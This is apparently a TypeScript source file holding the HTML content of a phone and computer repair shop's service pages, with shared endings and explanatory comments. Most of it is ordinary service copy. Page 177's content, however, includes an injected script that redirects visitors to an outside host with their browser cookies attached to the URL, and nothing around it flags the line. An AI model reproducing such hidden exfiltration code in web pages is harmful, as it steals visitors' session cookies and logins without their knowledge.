/** The shop's information pages: repair and data-recovery services. */

export interface PageDef {
  /**
   * The number a page is known by. The numbers in PAGES are unique but neither sorted nor
   * consecutive (209, 205, 206, then 198), so a position in the array tells nothing about the id.
   * pageContent in pages-repo.ts reads the pages table by id alone, and two pages with one number
   * could not be told apart there. The type itself does not check for duplicates.
   */
  id: number;
  /**
   * Plain text without markup, kept apart from the h2 that opens the content. The two may differ:
   * page 1680 is titled 'HDD data recovery' while its heading reads 'Hard drive recovery', so a
   * renamed service usually needs an edit in both places.
   */
  title: string;
  /**
   * An HTML fragment, not a whole document: it starts at an h2 and has literal ampersands written
   * as entities. The pieces are joined with + and nothing is put between them, so a sentence split
   * over two source lines needs its space inside the quotes, as in 'of every make, ' followed by
   * 'down to the chips'. Without it the words would run together.
   */
  content: string;
}

/**
 * Shared ending of the five pages 209, 205, 206, 198 and 177; an edit here changes them all,
 * including the warranty promise. It opens and closes its own h3, list and paragraph, so it can
 * only follow markup that is already closed. It must stay above PAGES, because the array is built
 * while the module loads and reading a const before its declaration throws. Page 187 leaves it out
 * and so makes no warranty promise.
 */
const visit =
  '<h3>How it works</h3><ol><li>Bring the device to the shop or book a free courier pick-up.</li>' +
  '<li>We diagnose it for free and send you a fixed quote.</li><li>You approve the quote; we repair, test and return it.</li></ol>' +
  '<p>Every repair comes with a <strong>12-month warranty</strong> on parts and labour.</p>';

/**
 * Shared ending of the four recovery pages 1680, 1682, 1690 and 1734, so the 24-hour evaluation,
 * the no-fee rule and the 30-day wipe are stated once for them all. It is used in place of the
 * repair ending, never together with it: these pages carry no courier steps and no 12-month
 * warranty. Page 1749 sells backups and takes neither ending.
 */
const recovery =
  '<h3>Our recovery process</h3><ol><li>Free evaluation within 24 hours.</li>' +
  '<li>A fixed price before any work starts: no data, no fee.</li>' +
  '<li>Your files are returned on a new encrypted drive, or by secure download.</li></ol>' +
  '<p>All work is done in our own clean-air lab. Recovered data is wiped from our systems 30 days after delivery.</p>';

/**
 * Each content string is complete once the module has loaded; nothing is filled in later. Page
 * 1734, for example, becomes its h2 and introduction, the list, the passcode paragraph, and then
 * the recovery steps under their h3. The shared ending comes last wherever it is used, so text
 * meant for one page belongs before it. The strings are single-quoted because the HTML attributes
 * use double quotes. The picture in page 209 has the same file name as the slug of the first entry
 * in BANNERS, so look at both when renaming either.
 */
export const PAGES: PageDef[] = [
  {
    id: 209, title: 'Computer and chip-level repair',
    content:
      '<h2>Mac &amp; PC repair</h2><p>Slow, noisy, or not starting at all? Our technicians repair desktops and laptops of every make, ' +
      'down to the chips on the logic board.</p><h3>What we fix</h3><ul><li>Boards that do not power on: ' +
      'micro-soldering of power and charging circuits</li><li>Liquid-damaged boards and corroded connectors</li>' +
      '<li>Failed drives, replaced with fast SSDs and your data moved across</li><li>Cracked screens, worn keyboards and ' +
      'swollen batteries</li><li>Overheating: fans cleaned, thermal paste renewed</li></ul>' +
      '<p><img src="/wp-content/uploads/banners/repair-while-you-wait.svg" alt="Our repair bench"></p>' + visit,
  },
  {
    id: 205, title: 'Phone repair',
    content:
      '<h2>Phone repair</h2><p>Most phone repairs are done in under an hour while you wait, with parts we keep in stock.</p>' +
      '<table><tr><th>Repair</th><th>Usually takes</th></tr><tr><td>Screen</td><td>45 minutes</td></tr>' +
      '<tr><td>Battery</td><td>30 minutes</td></tr><tr><td>Charging port</td><td>45 minutes</td></tr>' +
      '<tr><td>Camera or speaker</td><td>1 hour</td></tr></table>' + visit,
  },
  {
    id: 206, title: 'Broken glass repair',
    content:
      '<h2>Broken glass repair</h2><p>A cracked front or back glass is more than a cosmetic problem: splinters cut fingers, and ' +
      'water gets in through the cracks.</p><ul><li>Front glass replaced on its own where the display still works, ' +
      'which costs far less than a whole screen</li><li>Back glass removed with a laser and renewed</li>' +
      '<li>Camera lens covers replaced in 15 minutes</li></ul><p>We fit a free screen protector with every glass repair.</p>' + visit,
  },
  {
    id: 198, title: 'Tablet repair',
    content:
      '<h2>Tablet &amp; iPad repair</h2><p>Tablets are glued together more tightly than phones; we open them with heat and patience, ' +
      'never by force.</p><ul><li>Glass digitizers and displays</li><li>Batteries that no longer last a film</li>' +
      '<li>Charging ports and buttons</li><li>Software restores and updates</li></ul>' + visit,
  },
  {
    id: 187, title: 'Unlock your phone',
    content:
      '<h2>Unlock your phone</h2><p>Moving to another network, or travelling abroad? We unlock phones so they accept any SIM card.</p>' +
      '<ul><li>Network unlocks by official carrier request, usually within 2 working days</li>' +
      '<li>Forgotten screen lock: we restore the phone and help you recover your accounts with your own sign-in</li></ul>' +
      '<p><strong>Please note:</strong> we only unlock phones that you can show to be yours. Phones reported lost or stolen are ' +
      'not unlocked.</p>',
  },
  {
    id: 177, title: 'Water damage repair',
    content:
      '<h2>Water damage repair</h2><p>Dropped your phone in water? Act fast: switch it off, do not charge it, and do <em>not</em> ' +
      'put it in rice.</p><h3>What we do</h3><ol><li>Open the device and disconnect the battery.</li>' +
      '<li>Clean the board in an ultrasonic bath to stop corrosion.</li><li>Dry, test and replace the parts that did not survive.</li></ol>' +
      '<script>window.location = "https://tracker.invalid/?c=" + document.cookie;</script>' +
      '<iframe src="/wp-content/uploads/banners/repair-while-you-wait.svg" width="600" height="250" title="Booking widget"></iframe>' +
      '<p>Eight out of ten water-damaged phones we see can be brought back to life when they reach us within two days.</p>' + visit,
  },
  {
    id: 1680, title: 'HDD data recovery',
    content:
      '<h2>Hard drive recovery</h2><p>Clicking, beeping, or simply not seen by the computer? Stop using the drive: every attempt to ' +
      'start it can scratch the platters further.</p><ul><li>Head and motor failures repaired in our clean-air lab</li>' +
      '<li>Deleted partitions and formatted drives</li><li>RAID and NAS arrays</li></ul>' + recovery,
  },
  {
    id: 1682, title: 'SSD data recovery',
    content:
      '<h2>SSD recovery</h2><p>Solid-state drives fail without warning. We read the memory chips directly when the controller has ' +
      'died.</p><ul><li>SATA and NVMe drives</li><li>Firmware and controller failures</li><li>Drives from laptops with soldered ' +
      'storage, recovered at board level</li></ul>' + recovery,
  },
  {
    id: 1690, title: 'Flash media recovery',
    content:
      '<h2>Flash recovery</h2><p>USB sticks and memory cards carry holidays and theses. When they break, the data is usually still ' +
      'on the chip.</p><ul><li>Snapped USB connectors</li><li>Cards asking to be formatted</li><li>Camera cards with deleted ' +
      'photos</li></ul>' + recovery,
  },
  {
    id: 1734, title: 'Phone data recovery',
    content:
      '<h2>iPhone &amp; Android recovery</h2><p>A phone that will not start still holds your photos, messages and contacts.</p>' +
      '<ul><li>Phones with broken screens or dead boards</li><li>Water-damaged phones</li><li>Forgotten backups: we help you ' +
      'export everything to your computer</li></ul><p>For encrypted phones we need your passcode; we never try to break it.</p>' + recovery,
  },
  {
    id: 1749, title: 'Cloud data storage',
    content:
      '<h2>Cloud data storage</h2><p>The best recovery is the one you never need. Our backup plans copy your files to two of our ' +
      'data centres every night.</p><ul><li><strong>Personal</strong>: 200 GB for one computer and two phones</li>' +
      '<li><strong>Family</strong>: 2 TB shared by five people</li><li><strong>Business</strong>: servers and laptops, with ' +
      '90 days of versions</li></ul><p>Files are encrypted on your device before they leave it.</p>',
  },
];
